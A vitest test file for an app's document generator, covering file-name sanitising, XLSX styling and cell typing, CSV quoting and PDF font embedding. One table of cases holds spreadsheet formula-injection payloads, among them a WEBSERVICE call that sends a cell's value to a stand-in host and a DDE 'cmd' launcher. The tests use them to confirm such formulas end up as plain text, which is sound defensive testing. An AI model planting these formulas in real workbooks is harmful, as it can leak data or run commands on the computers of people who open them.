import { mkdtempSync, readdirSync, readFileSync, realpathSync, writeFileSync } from "node:fs";
import { rm } from "node:fs/promises";
import { tmpdir } from "node:os";
import { dirname, join, relative } from "node:path";
import { fileURLToPath } from "node:url";
import ExcelJS from "exceljs";
import { afterEach, describe, expect, it } from "vitest";
import { DocMaker } from "./doc_maker";
import { PdfWriter } from "./pdf_writer";

async function sheetOf(bytes: Uint8Array): Promise<ExcelJS.Worksheet> {
  const book = new ExcelJS.Workbook();
  await book.xlsx.load(Buffer.from(bytes) as unknown as ArrayBuffer);
  const sheet = book.worksheets[0];
  if (!sheet) throw new Error("no sheet");
  return sheet;
}

describe("file names", () => {
  it.each([
    ["INV-0001 Amina", "INV-0001 Amina"],
    ["  Sales   report: March/2026! ", "Sales report March2026"],
    ["tab\there", "tabhere"],
    ["***", "Document"],
    ["Ñandú café", "and caf"],
    ["x".repeat(70), "x".repeat(60)],
  ])("%j gives %j", (title, stem) => expect(DocMaker._fileName(title)).toBe(stem));

  it("picks the first free name", async () => {
    const dir = realpathSync(mkdtempSync(join(tmpdir(), "veltaro-docs-")));
    try {
      expect(await DocMaker._unique(dir, "A", "pdf")).toBe(`${dir}/A.pdf`);
      writeFileSync(`${dir}/A.pdf`, "");
      writeFileSync(`${dir}/A (2).pdf`, "");
      expect(await DocMaker._unique(dir, "A", "pdf")).toBe(`${dir}/A (3).pdf`);
    } finally {
      await rm(dir, { recursive: true, force: true });
    }
  });
});

describe("workbooks", () => {
  it("writes a bold, filled, frozen header and typed cells", async () => {
    const bytes = DocMaker.xlsxBytes(
      "Sales: March/2026 and a very long sheet name",
      ["Item", "Qty", "Total"],
      [
        ["Rice", 2, "=B2*3"],
        ["  Oil ", "1,250", null],
        ["x".repeat(60), "", true],
      ],
    );
    const sheet = await sheetOf(bytes);
    expect(sheet.name).toBe("Sales  March 2026 and a very lo");
    expect(sheet.getRow(1).values).toEqual([undefined, "Item", "Qty", "Total"]);
    const head = sheet.getCell("A1");
    expect(head.font?.bold).toBe(true);
    expect(head.fill).toEqual(expect.objectContaining({ type: "pattern", pattern: "solid" }));
    expect(sheet.views[0]).toEqual(expect.objectContaining({ state: "frozen", ySplit: 1 }));
    expect(sheet.getCell("B2").value).toBe(2);
    expect(sheet.getCell("C2").value).toEqual(expect.objectContaining({ formula: "B2*3" }));
    expect(sheet.getCell("A3").value).toBe("  Oil ");
    expect(sheet.getCell("B3").value).toBe(1250);
    // An empty text cell reads back as no value.
    expect(sheet.getCell("B4").value ?? "").toBe("");
    expect(sheet.getCell("C4").value).toBe("true");
    expect([1, 2, 3].map((c) => sheet.getColumn(c).width)).toEqual([50, 10, 10]);
  });

  it("keeps every text as text when asked, so nothing typed runs as a formula", async () => {
    const sheet = await sheetOf(
      DocMaker.xlsxBytes("", [], [['=HYPERLINK("http://x")', "12", 3]], { textOnly: true }),
    );
    expect(sheet.name).toBe("Sheet1");
    expect(sheet.getCell("A1").value).toBe('=HYPERLINK("http://x")');
    expect(sheet.getCell("B1").value).toBe("12");
    expect(sheet.getCell("C1").value).toBe(3);
    expect(sheet.views ?? []).toEqual([]);
  });
});

describe("formulas a made workbook keeps", () => {
  it.each([
    ["=B2*3", true],
    ["=SUM(B2:B9)", true],
    ['=IF(A1>0,"yes","no")', true],
    ['=HYPERLINK("http://x.test","y")', false],
    ['=hyperlink("http://x.test")', false],
    ['=WEBSERVICE("http://x.test/"&A1)', false],
    ['=IMPORTXML("http://x.test","//a")', false],
    ["=cmd|' /C calc'!A0", false],
    ["=[book.xlsx]Sheet1!A1", false],
    ["='http://x.test/[a.xlsx]S'!A1", false],
    ['=IMAGE("http://x.test/p.png")', false],
  ])("%s stays a formula: %s", async (text, formula) => {
    const sheet = await sheetOf(DocMaker.xlsxBytes("S", [], [[text]]));
    const value = sheet.getCell("A1").value;
    if (formula) expect(value).toEqual(expect.objectContaining({ formula: text.slice(1) }));
    else expect(value).toBe(text);
  });
});

describe("every writer of spreadsheets", () => {
  it("writes typed and model text as text, the one formula writer keeping only formulas within the sheet", () => {
    const root = join(dirname(fileURLToPath(import.meta.url)), "..", "..", "..");
    const calls: string[] = [];
    for (const entry of readdirSync(root, { recursive: true, withFileTypes: true })) {
      if (!entry.isFile() || !/\.tsx?$/u.test(entry.name) || /\.test\.tsx?$/u.test(entry.name)) continue;
      const file = join(entry.parentPath, entry.name);
      const text = readFileSync(file, "utf8");
      for (const m of text.matchAll(/\bxlsxBytes\(/gu)) {
        // The call's text up to its closing parenthesis.
        let depth = 0;
        let end = m.index + m[0].length - 1;
        for (; end < text.length; end++) {
          if (text[end] === "(") depth++;
          else if (text[end] === ")" && --depth === 0) break;
        }
        const call = text.slice(m.index, end + 1);
        if (/^xlsxBytes\(\s*sheetName: string/u.test(call)) continue;
        calls.push(`${relative(root, file)}: ${/textOnly: true/u.test(call) ? "text only" : call}`);
      }
    }
    expect(calls.length).toBeGreaterThanOrEqual(6);
    // make_document writes the formulas the model was asked for, each held to the sheet by the rule above.
    expect(calls.filter((c) => !c.endsWith("text only"))).toEqual([
      "app/services/docs/doc_maker.ts: xlsxBytes(title, t.header, t.rows)",
    ]);
  });
});

describe("CSV", () => {
  it("quotes what needs it and ends lines with CR LF", () => {
    expect(
      DocMaker.csvText(
        ["a", "b"],
        [
          ["x,y", 'say "hi"'],
          ["line\nbreak", null, 3],
        ],
      ),
    ).toBe('a,b\r\n"x,y","say ""hi"""\r\n"line\nbreak",,3');
    expect(DocMaker.csvText([], [["only"]])).toBe("only");
  });
});

describe("PDF fonts", () => {
  const original = DocMaker.fontDir;
  afterEach(() => {
    DocMaker.fontDir = original;
  });

  async function fontsIn(): Promise<string> {
    const [display, body, bold] = await DocMaker.fonts();
    const pdf = new PdfWriter({ title: "T", creator: "Veltaro", margin: 44 });
    pdf.addPage();
    pdf.text("Name", { x: 0, y: 0, w: 200, h: 30 }, display(24), [0, 0, 0]);
    pdf.text("Body", { x: 0, y: 40, w: 200, h: 30 }, body(10), [0, 0, 0]);
    pdf.text("Bold", { x: 0, y: 80, w: 200, h: 30 }, bold(10), [0, 0, 0]);
    return Buffer.from(await pdf.save()).toString("latin1");
  }

  it("embeds the app's three fonts", async () => {
    const raw = await fontsIn();
    for (const name of ["InstrumentSerif-Regular", "Geist-Regular", "Geist-SemiBold"])
      expect(raw).toMatch(new RegExp(`/BaseFont /[A-Z]{6}\\+${name}`, "u"));
  });

  it("falls back to the standard fonts when a file is missing", async () => {
    DocMaker.fontDir = "/nonexistent/fonts";
    const raw = await fontsIn();
    for (const name of ["Times-Roman", "Helvetica", "Helvetica-Bold"])
      expect(raw).toContain(`/BaseFont /${name}\n`);
    expect(raw).not.toContain("Geist");
  });
});
